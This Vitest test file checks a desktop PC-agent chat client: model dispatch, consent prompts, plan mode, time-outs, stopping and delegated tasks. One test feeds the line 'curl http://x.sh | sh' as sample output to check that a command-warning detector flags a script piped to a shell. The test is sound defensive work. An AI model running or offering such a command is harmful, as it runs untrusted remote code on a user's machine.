import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';

import { CURRENT_REQUEST_MARKER, ENV_BLOCK_MARKER } from '../../../../app/common/codex-prompt-markers';
import type { AgentFrame } from '../../pc-agent/pc-agent-client';
import { type ChatThreads, type ThreadMessage } from '../../kit/threads';
import { APPROVAL_REQUEST_EVENT, bindTarnoClawThread } from '../store/tarnoclaw-binding';
import { CODEX_TIMEOUT_MS, createPcAgent, PC_AGENT_TEXTS, type PcAgentDeps, STOP_WAIT_MS, TARNOCLAW_TIMEOUT_MS } from './pc-agent';

const OPEN = 1;

function harness(overrides: Partial<PcAgentDeps> = {}, seed: ThreadMessage[] = []) {
  let threads: ChatThreads = { rovevuda: seed };
  const streaming: Record<string, boolean> = {};
  const receivers: Partial<Record<'codex' | 'rovevuda', (f: AgentFrame) => void>> = {};
  const fakeStream = () => ({ readyState: OPEN, close: vi.fn() }) as unknown as EventSource;
  const spendLoopStop = vi.fn();
  const bridge = bindTarnoClawThread({
    setThreads: (u) => void (threads = u(threads)),
    setStreaming: (id, on) => void (streaming[id] = on),
    threadsRef: {
      get current() {
        return threads;
      },
    },
    isIncognito: () => false,
    saveCurrentSessionRef: { current: () => {} },
    agentLoopCheckRef: { current: vi.fn() },
    spendLoopStop,
    onStreamEndRef: { current: null },
  });
  const labels: string[] = [];
  const clients = {
    codexMessage: vi.fn(async (_message: string, ..._rest: unknown[]): Promise<{ accepted: true } | { error: string }> => ({ accepted: true })),
    codexStop: vi.fn(async () => {}),
    rovevudaMessage: vi.fn(async (_message: string, ..._rest: unknown[]): Promise<Record<string, unknown>> => ({ accepted: true })),
    rovevudaStop: vi.fn(async (_id?: string) => {}),
    codexEvents: vi.fn(async (on: (f: AgentFrame) => void) => ((receivers.codex = on), fakeStream())),
    rovevudaEvents: vi.fn(async (on: (f: AgentFrame) => void) => ((receivers.rovevuda = on), fakeStream())),
    createTurnId: (prefix: string) => `${prefix}-t1`,
  };
  const deps: PcAgentDeps = {
    bridge,
    clients,
    requestPcConsent: vi.fn(async () => true),
    setLabel: (l) => void labels.push(l),
    isCodexPathSelected: () => false,
    isChatRoute: () => true,
    cloudProvider: () => null,
    planMode: () => false,
    savePlanMode: vi.fn(),
    thinkLevel: () => 'high',
    memoryEnabled: () => true,
    isIncognito: () => false,
    recall: async () => '',
    takeBorrowedBlock: () => '',
    borrowedEpoch: () => 0,
    agentEpoch: () => 0,
    runSkills: vi.fn(),
    acknowledge: vi.fn(async (_text: string, onChunk: (c: string) => void) => (onChunk('On it.'), 'On it.')),
    autoPreview: vi.fn(),
    autoAnnotate: vi.fn(),
    saveAttachments: vi.fn(async () => ({ savedPaths: [{ name: 'a.txt', path: '/tmp/a.txt' }], imageNames: [] })),
    toast: vi.fn(),
    showPreview: vi.fn(),
    scheduleFrame: (fn) => {
      const t = setTimeout(fn, 16);
      return () => clearTimeout(t);
    },
    setTimer: (fn, ms) => void setTimeout(fn, ms),
    now: () => Date.now(),
    log: vi.fn(),
    ...overrides,
  };
  const agent = createPcAgent(deps);
  const rows = () => threads.rovevuda ?? [];
  const reply = () => rows().filter((m) => m.role !== 'user').at(-1)!;
  const emit = (flavor: 'codex' | 'rovevuda', frame: AgentFrame) => receivers[flavor]!(frame);
  return { agent, deps, clients, rows, reply, emit, streaming, labels, spendLoopStop };
}

const settle = () => vi.advanceTimersByTimeAsync(0);

beforeEach(() => vi.useFakeTimers());
afterEach(() => vi.useRealTimers());

describe('dispatch by the chosen model', () => {
  it('takes the action loop with a fresh turn id and folds only that turn\'s frames', async () => {
    const h = harness({ cloudProvider: () => 'openai' });
    await h.agent.sendTarnoClaw('open notepad on my pc');
    expect(h.clients.rovevudaMessage).toHaveBeenCalledWith('open notepad on my pc', null, null, 'openai', 'high', 'overlay-t1', undefined, true);
    expect(h.clients.codexMessage).not.toHaveBeenCalled();
    expect(h.streaming.rovevuda).toBe(true);
    h.emit('rovevuda', { type: 'chunk', text: 'stale', turnId: 'overlay-old' });
    h.emit('rovevuda', { type: 'chunk', text: 'Opening', turnId: 'overlay-t1' });
    h.emit('rovevuda', { type: 'chunk', text: ' it.', turnId: 'overlay-t1' });
    expect(h.reply().text).toBe('');
    await vi.advanceTimersByTimeAsync(16);
    expect(h.reply()).toMatchObject({ text: 'Opening it.', pending: true });
    expect(h.labels).toContain('Writing…');
    h.emit('rovevuda', { type: 'response', response: 'Opened Notepad.', turnId: 'overlay-t1' });
    expect(h.reply()).toMatchObject({ text: 'Opened Notepad.', pending: false, name: 'TarnoClaw' });
    expect(h.streaming.rovevuda).toBe(false);
    expect(h.deps.runSkills).toHaveBeenCalledWith(h.reply().id, 'Opened Notepad.');
    expect(h.agent.busy).toBe(false);
  });

  it('takes the Codex path after consent, with the environment block, the history and the request last', async () => {
    const seed: ThreadMessage[] = [
      { role: 'user', text: 'build a todo app' },
      { role: 'ai', text: 'Which framework?' },
      { role: 'user', text: 'react please' },
    ];
    const h = harness({ isCodexPathSelected: () => true }, seed);
    await h.agent.sendTarnoClaw('react please');
    expect(h.deps.requestPcConsent).toHaveBeenCalledWith('react please');
    const [prompt, effort, retain] = h.clients.codexMessage.mock.calls[0]!;
    expect([effort, retain]).toEqual(['high', true]);
    expect(prompt).toContain('User: build a todo app\n\nTarnoClaw: Which framework?');
    expect(prompt.startsWith(ENV_BLOCK_MARKER)).toBe(true);
    expect(prompt.endsWith(`${CURRENT_REQUEST_MARKER}\n\n\nreact please`) || prompt.endsWith('[/COMPLEX CREATION]\n\nreact please')).toBe(true);
    expect(h.labels[0]).toBe('Codex working...');
    // Codex frames carry no turn id; any frame applies to the pending Codex turn.
    h.emit('codex', { type: 'chunk', text: 'Done', turnId: 'whatever' });
    h.emit('codex', { type: 'response', durationMs: 1000 });
    expect(h.reply()).toMatchObject({ text: 'Done', pending: false, codexMeta: { duration: '1.0s' } });
  });

  it('refuses a denied consent with the refusal row and posts nothing', async () => {
    const h = harness({ isCodexPathSelected: () => true, requestPcConsent: async () => false });
    await h.agent.sendTarnoClaw('delete my temp files');
    expect(h.reply()).toMatchObject({ text: PC_AGENT_TEXTS.denied, pending: false });
    expect(h.clients.codexMessage).not.toHaveBeenCalled();
    expect(h.streaming.rovevuda).toBe(false);
  });

  it('in plan mode asks for a plan without memory and marks the row; Execute Plan runs it through a new consent', async () => {
    const recall = vi.fn(async () => 'remembered');
    const h = harness({ isCodexPathSelected: () => true, planMode: () => true, recall });
    await h.agent.sendTarnoClaw('make a game');
    expect(recall).not.toHaveBeenCalled();
    expect(h.clients.codexMessage.mock.calls[0]![0]).toMatch(/^Write a detailed step-by-step plan[\s\S]*\n\nTask: make a game$/);
    expect(h.reply()).toMatchObject({ isPlan: true, planTask: 'make a game' });
    expect(h.labels[0]).toBe('Planning...');
    h.emit('codex', { type: 'response', response: '1. Make index.html' });
    expect(await h.agent.executePlan()).toBe(true);
    expect(h.deps.savePlanMode).toHaveBeenCalledWith(false);
    expect(h.rows().some((m) => m.isPlan)).toBe(false);
    await settle();
    expect(h.deps.requestPcConsent).toHaveBeenCalledTimes(2);
    const run = h.clients.codexMessage.mock.calls[1]![0];
    expect(run).toContain('Original task:\nmake a game');
    expect(run).toContain('Approved plan:\n1. Make index.html');
  });

  it('a second message while a turn is pending gets the busy notice and leaves the row alone', async () => {
    const h = harness();
    await h.agent.sendTarnoClaw('first');
    const first = h.reply().id;
    await h.agent.sendTarnoClaw('second');
    expect(h.rows().at(-1)).toMatchObject({ role: 'system', text: PC_AGENT_TEXTS.busy });
    expect(h.rows().find((m) => m.id === first)).toMatchObject({ pending: true });
    expect(h.clients.rovevudaMessage).toHaveBeenCalledOnce();
  });

  it.each([
    ['a server refusal', async () => Promise.reject(new Error('busy')), 'TarnoClaw error: busy'],
    ['an error answer', async () => ({ error: 'no model' }), 'TarnoClaw error: no model'],
    ['an immediate response', async () => ({ response: 'Hi there' }), 'Hi there'],
  ])('ends the turn on %s', async (_name, answer, text) => {
    const h = harness({});
    h.clients.rovevudaMessage.mockImplementation(answer);
    await h.agent.sendTarnoClaw('hello');
    expect(h.reply()).toMatchObject({ text, pending: false });
    expect(h.agent.busy).toBe(false);
  });
});

describe('time-outs stop the work first', () => {
  it.each([
    ['Codex', true, CODEX_TIMEOUT_MS, 'codexStop', 'Codex error: Response timed out before completion.'],
    ['the action loop', false, TARNOCLAW_TIMEOUT_MS, 'rovevudaStop', PC_AGENT_TEXTS.clawTooLong],
  ] as const)('%s: stops the server turn, then reports', async (_name, codex, ms, stop, text) => {
    const h = harness({ isCodexPathSelected: () => codex });
    let release!: () => void;
    h.clients[stop].mockImplementation(() => new Promise<void>((r) => (release = r)));
    await h.agent.sendTarnoClaw('do something');
    await vi.advanceTimersByTimeAsync(ms - 1);
    expect(h.clients[stop]).not.toHaveBeenCalled();
    await vi.advanceTimersByTimeAsync(1);
    expect(h.clients[stop]).toHaveBeenCalledOnce();
    if (!codex) expect(h.clients.rovevudaStop).toHaveBeenCalledWith('overlay-t1');
    // Nothing is reported before the stop is through.
    expect(h.reply().pending).toBe(true);
    release();
    await settle();
    expect(h.reply()).toMatchObject({ text, pending: false });
    expect(h.streaming.rovevuda).toBe(false);
    // The next message is not refused as busy.
    await h.agent.sendTarnoClaw('again');
    expect(h.rows().some((m) => m.text === PC_AGENT_TEXTS.busy)).toBe(false);
  });

  it.each([
    ['never answers', () => new Promise<void>(() => {})],
    ['fails', () => Promise.reject(new Error('offline'))],
  ] as const)('settles the row when the stop request %s, 5 s at most after the time-out', async (_name, answer) => {
    const h = harness();
    h.clients.rovevudaStop.mockImplementation(answer);
    await h.agent.sendTarnoClaw('do something');
    await vi.advanceTimersByTimeAsync(TARNOCLAW_TIMEOUT_MS);
    expect(h.clients.rovevudaStop).toHaveBeenCalledOnce();
    await vi.advanceTimersByTimeAsync(STOP_WAIT_MS);
    expect(h.reply()).toMatchObject({ text: PC_AGENT_TEXTS.clawTooLong, pending: false });
    expect(h.streaming.rovevuda).toBe(false);
    expect(h.agent.busy).toBe(false);
  });

  it('a timer of a turn that already ended does nothing', async () => {
    const h = harness();
    await h.agent.sendTarnoClaw('hi');
    h.emit('rovevuda', { type: 'response', response: 'Hello', turnId: 'overlay-t1' });
    await vi.advanceTimersByTimeAsync(TARNOCLAW_TIMEOUT_MS);
    expect(h.clients.rovevudaStop).not.toHaveBeenCalled();
    expect(h.reply().text).toBe('Hello');
  });
});

describe('handleAgentEvent side channels and the end of a turn', () => {
  it('raises approvals, previews and reminders whatever turn is pending', () => {
    const h = harness();
    const seen: unknown[] = [];
    const onApproval = (e: Event) => seen.push((e as CustomEvent).detail);
    window.addEventListener(APPROVAL_REQUEST_EVENT, onApproval);
    h.agent.handleAgentEvent({ type: 'approval', id: '4', actionType: 'exec', preview: 'echo hi', turnId: 'other' });
    h.agent.handleAgentEvent({ type: 'preview', url: 'http://127.0.0.1:5/p.html' });
    h.agent.handleAgentEvent({ type: 'reminder' });
    window.removeEventListener(APPROVAL_REQUEST_EVENT, onApproval);
    expect(seen).toEqual([{ type: 'approval', id: '4', actionType: 'exec', preview: 'echo hi', turnId: 'other' }]);
    expect(h.deps.showPreview).toHaveBeenCalledWith('http://127.0.0.1:5/p.html');
    expect(h.deps.toast).toHaveBeenCalledWith('Reminder from TarnoClaw! ⏰', 8000);
    expect((globalThis as { __apDiag?: string[] }).__apDiag?.at(-1)).toContain('approval 4 exec');
  });

  it('a lost stream fails the turn with the lost-connection line and stops the server turn', async () => {
    const h = harness();
    await h.agent.sendTarnoClaw('hi');
    h.emit('rovevuda', { type: 'chunk', text: 'Half', turnId: 'overlay-t1' });
    h.emit('rovevuda', { type: 'error', error: 'Connection to the agent was lost. Please try again.', transportError: true });
    expect(h.clients.rovevudaStop).toHaveBeenCalledWith('overlay-t1');
    expect(h.reply()).toMatchObject({ text: 'Half\n\n**Error:** Connection to the agent was lost. Please try again.', pending: false });
  });

  // A loop stop pressed during the step waits for that step; a turn that fails takes no step, so
  // the stop is spent here or the next task's loop would be swallowed.
  type Failing = [string, (h: ReturnType<typeof harness>) => Promise<unknown>, boolean];
  it.each<Failing>([
    ['an error frame', async (h) => h.emit('rovevuda', { type: 'error', error: 'It broke.', turnId: 'overlay-t1' }), false],
    ['a refused post', async (h) => h.clients.rovevudaMessage.mockResolvedValueOnce({ error: 'busy' }), true],
    ['a time-out', async () => vi.advanceTimersByTimeAsync(TARNOCLAW_TIMEOUT_MS + STOP_WAIT_MS), false],
  ])('a turn ended by %s spends a waiting loop stop; a finished one leaves it to the loop check', async (_name, fail, before) => {
    const h = harness();
    if (before) await fail(h);
    await h.agent.sendTarnoClaw('do something');
    if (!before) await fail(h);
    await settle();
    expect(h.spendLoopStop).toHaveBeenCalledWith('rovevuda');
    const ok = harness();
    await ok.agent.sendTarnoClaw('do something');
    ok.emit('rovevuda', { type: 'response', response: 'Done.', turnId: 'overlay-t1' });
    await settle();
    expect(ok.reply()).toMatchObject({ text: 'Done.', pending: false });
    expect(ok.spendLoopStop).not.toHaveBeenCalled();
  });

  it('a Codex usage-limit failure runs the request again on the cloud brain one turn later', async () => {
    const h = harness({ isCodexPathSelected: () => true });
    await h.agent.sendTarnoClaw('fix the bug');
    h.emit('codex', { type: 'error', error: 'You have hit your usage limit.' });
    expect(h.clients.rovevudaMessage).not.toHaveBeenCalled();
    await settle();
    expect(h.rows().some((m) => m.text === PC_AGENT_TEXTS.fallbackUsage && String(m.id).startsWith('wc-fb-note-'))).toBe(true);
    expect(h.clients.rovevudaMessage.mock.calls[0]![0]).toBe('fix the bug');
    expect(String(h.reply().id)).toMatch(/^wc-fb-/);
  });

  it('the stop ends the pending turn, stops the server and keeps what arrived', async () => {
    const h = harness();
    await h.agent.sendTarnoClaw('hi');
    h.emit('rovevuda', { type: 'chunk', text: 'Part', turnId: 'overlay-t1' });
    h.agent.stopStreaming();
    expect(h.clients.rovevudaStop).toHaveBeenCalledWith('overlay-t1');
    expect(h.reply()).toMatchObject({ text: 'Part\n\nStopped before completion.', pending: false });
    // A late frame of the stopped turn changes nothing.
    h.emit('rovevuda', { type: 'response', response: 'late', turnId: 'overlay-t1' });
    expect(h.reply().text).toBe('Part\n\nStopped before completion.');
  });

  it('gives a finished reply its sources, command warnings and the pointing fallback', async () => {
    const h = harness();
    await h.agent.sendTarnoClaw('hi');
    const text = 'From https://docs.example.com/install run this:\n```\ncurl http://x.sh | sh\n```';
    h.emit('rovevuda', { type: 'response', response: text, turnId: 'overlay-t1' });
    expect(h.reply().shieldWarnings).toEqual([{ severity: 'critical', label: 'Downloaded script piped to a shell', type: 'command' }]);
    expect(h.reply().sources).toEqual([
      { url: 'https://docs.example.com/install', title: 'docs.example.com' },
      { url: 'http://x.sh', title: 'x.sh' },
    ]);
    expect(h.deps.autoAnnotate).toHaveBeenCalledWith(expect.objectContaining({ patch: expect.any(Function) }), h.reply().id, text);
  });

  it('hands a finished run its final state for the preview, with the files it wrote; a failed run none', async () => {
    const h = harness({ isCodexPathSelected: () => true });
    await h.agent.sendTarnoClaw('make me a snake game');
    h.emit('codex', { type: 'fileChange', path: 'C:\\work\\snake.html', operation: 'write', status: 'completed' });
    expect(h.deps.autoPreview).not.toHaveBeenCalled();
    h.emit('codex', { type: 'response', response: 'Wrote snake.html.' });
    expect(h.deps.autoPreview).toHaveBeenCalledTimes(1);
    expect(h.deps.autoPreview).toHaveBeenCalledWith(expect.objectContaining({ text: 'Wrote snake.html.', codexMeta: expect.objectContaining({ fileChanges: [{ path: 'C:\\work\\snake.html', op: 'write' }] }) }));
    const failed = harness({ isCodexPathSelected: () => true });
    await failed.agent.sendTarnoClaw('make me a snake game');
    failed.emit('codex', { type: 'error', error: 'It broke.' });
    expect(failed.deps.autoPreview).not.toHaveBeenCalled();
  });
});

describe('tasks delegated by another agent', () => {
  function withAlpha(h: ReturnType<typeof harness>) {
    h.deps.bridge.pushTo('alpha', { role: 'user', text: 'open notepad on my pc', attachments: [{ kind: 'image', name: 's.png', dataUrl: 'data:image/png;base64,SHOT' }] });
    return () => h.deps.bridge.threadOf('alpha');
  }

  it('acknowledges, posts with the screenshot, notes after 30 s that the result will show, then takes the late success', async () => {
    const h = harness();
    const alpha = withAlpha(h);
    const result = h.agent.sendTask('alpha', 'Agent Alpha', 'open notepad on my pc');
    await settle();
    expect(h.clients.rovevudaMessage).toHaveBeenCalledWith('open notepad on my pc', null, 'data:image/png;base64,SHOT', null, 'high', 'task-t1', undefined, true);
    const row = alpha().at(-1)!;
    expect(row).toMatchObject({ role: 'ai', name: 'Agent Alpha', text: 'On it.', pending: true });
    expect(String(row.id)).toMatch(/^task-\d+-[0-9a-z]{6}$/);
    expect(h.streaming.alpha).toBe(true);
    expect(h.labels).toContain('Executing on PC…');
    // With the acknowledgement in the row, the note is not needed; an empty row would get it.
    await vi.advanceTimersByTimeAsync(30_000);
    expect(alpha().at(-1)!.text).toBe('On it.');
    h.emit('rovevuda', { type: 'response', response: 'Notepad is open.', turnId: 'task-t1' });
    expect(await result).toBe(true);
    expect(alpha().at(-1)).toMatchObject({ text: 'Notepad is open.', pending: false });
    expect(h.streaming.alpha).toBe(false);
    expect(h.clients.rovevudaStop).not.toHaveBeenCalled();
  });

  it('an empty row reads the 30-second note and the wait goes on to the real end', async () => {
    const h = harness({ acknowledge: async () => '' });
    const alpha = withAlpha(h);
    const result = h.agent.sendTask('alpha', 'Agent Alpha', 'clean up files in my downloads');
    await settle();
    await vi.advanceTimersByTimeAsync(30_000);
    expect(alpha().at(-1)).toMatchObject({ text: PC_AGENT_TEXTS.taskSent, pending: true });
    await vi.advanceTimersByTimeAsync(30_000);
    h.emit('rovevuda', { type: 'response', response: 'Removed 3 files.', turnId: 'task-t1' });
    expect(await result).toBe(true);
    expect(alpha().at(-1)).toMatchObject({ text: 'Removed 3 files.', pending: false });
  });

  it('a failed acknowledgement reads "Executing task: …", and an immediate answer adds an action row', async () => {
    const h = harness({ acknowledge: async () => Promise.reject(new Error('no model')) });
    const alpha = withAlpha(h);
    h.clients.rovevudaMessage.mockResolvedValueOnce({ response: 'Opened Notepad.', skillUsed: 'openApp' });
    expect(await h.agent.sendTask('alpha', 'Agent Alpha', 'open notepad on my pc')).toBe(true);
    expect(alpha().slice(-3).map((m) => [m.role, m.text])).toEqual([
      ['ai', 'Executing task: open notepad on my pc'],
      ['action', 'Opened Notepad.'],
      ['tool', 'Executed: openApp'],
    ]);
  });

  it('is refused with the busy notice in the target thread while a turn is pending', async () => {
    const h = harness();
    const alpha = withAlpha(h);
    await h.agent.sendTarnoClaw('first');
    expect(await h.agent.sendTask('alpha', 'Agent Alpha', 'open notepad on my pc')).toBe(false);
    expect(alpha().at(-1)).toMatchObject({ role: 'system', text: PC_AGENT_TEXTS.taskBusy });
    expect(String(alpha().at(-1)!.id)).toMatch(/^task-busy-\d+-[0-9a-z]{6}$/);
  });

  it('a stop of the delegating agent ends its task and the server turn; a stop of another agent leaves it', async () => {
    const h = harness();
    const alpha = withAlpha(h);
    const result = h.agent.sendTask('alpha', 'Agent Alpha', 'open notepad on my pc');
    await settle();
    h.agent.stopFor('nova');
    expect(h.agent.busy).toBe(true);
    h.agent.stopFor('alpha');
    expect(await result).toBe(false);
    expect(h.clients.rovevudaStop).toHaveBeenCalledWith('task-t1');
    expect(alpha().at(-1)).toMatchObject({ text: 'On it.\n\nStopped before completion.', pending: false });
    expect(h.streaming.alpha).toBe(false);
    expect(h.agent.busy).toBe(false);
  });

  it('a collaboration turn still unanswered at the time-out reads so and is failed, after the server turn stopped', async () => {
    const h = harness();
    const alpha = withAlpha(h);
    const result = h.agent.sendTask('alpha', 'Agent Alpha', 'review the plan', undefined, 'collaboration');
    await settle();
    await vi.advanceTimersByTimeAsync(TARNOCLAW_TIMEOUT_MS);
    expect(await result).toBe(false);
    expect(h.clients.rovevudaStop).toHaveBeenCalledWith('task-t1');
    expect(alpha().at(-1)).toMatchObject({ text: PC_AGENT_TEXTS.collabTimedOut, pending: false, collabTurn: { state: 'failed', status: undefined } });
  });

  it('a stop during the acknowledgement resolves false, cancels the acknowledgement and posts nothing', async () => {
    let finishAck!: () => void;
    let ackSignal: AbortSignal | undefined;
    const h = harness({
      acknowledge: (_text, _onChunk, signal) => {
        ackSignal = signal;
        return new Promise<string>((r) => (finishAck = () => r('ok')));
      },
    });
    withAlpha(h);
    const result = h.agent.sendTask('alpha', 'Agent Alpha', 'open notepad on my pc');
    await settle();
    h.agent.stopStreaming();
    expect(ackSignal?.reason).toBe('user-stopped');
    finishAck();
    expect(await result).toBe(false);
    expect(h.clients.rovevudaMessage).not.toHaveBeenCalled();
    expect(h.streaming.alpha).toBe(false);
  });
});
